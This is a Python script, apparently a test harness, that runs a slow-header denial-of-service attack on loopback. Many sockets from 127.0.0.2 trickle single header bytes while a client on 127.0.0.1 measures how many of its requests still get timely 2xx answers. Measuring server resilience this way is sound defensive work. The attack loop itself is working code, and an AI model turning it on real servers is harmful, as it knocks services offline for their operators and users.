#!/usr/bin/env python3
"""Slow-header attack on loopback, bounded: COUNT connections from 127.0.0.2 each send one byte of
a request header every INTERVAL seconds for SECONDS, while a player from 127.0.0.1 asks for URL
every 0.2 s. Prints the share of the player's requests answered (2xx) within one second."""
import resource
import socket
import sys
import threading
import time
import urllib.request

url, count, interval, seconds = sys.argv[1], int(sys.argv[2]), float(sys.argv[3]), float(sys.argv[4])
host, port = url.split("/")[2].split(":")
soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
resource.setrlimit(resource.RLIMIT_NOFILE, (min(hard, max(soft, count + 256)), hard))

attack = []
for _ in range(count):
    s = socket.socket()
    s.setblocking(False)
    try:
        s.bind(("127.0.0.2", 0))
        s.connect_ex((host, int(port)))
    except OSError:
        s.close()
        continue
    attack.append(s)

stop = time.monotonic() + seconds
def trickle():
    header = b"GET /web/update.php HTTP/1.1\r\nHost: x\r\nX-Slow: " + b"a" * 10000
    sent = 0
    while time.monotonic() < stop:
        for s in attack:
            try:
                s.send(header[sent % len(header):sent % len(header) + 1])
            except OSError:
                pass
        sent += 1
        time.sleep(interval)

# Straight to loopback, whatever proxy the environment names.
opener = urllib.request.build_opener(urllib.request.ProxyHandler({}))
thread = threading.Thread(target=trickle, daemon=True)
thread.start()
time.sleep(min(2.0, seconds / 4))  # let the attack take hold first
asked = answered = 0
while time.monotonic() < stop:
    asked += 1
    started = time.monotonic()
    try:
        with opener.open(url, timeout=1) as reply:
            reply.read()
            if 200 <= reply.status < 300 and time.monotonic() - started <= 1.0:
                answered += 1
    except Exception:
        pass
    time.sleep(max(0.0, 0.2 - (time.monotonic() - started)))
for s in attack:
    s.close()
print(f"{answered / asked if asked else 0:.3f} {answered} {asked}")
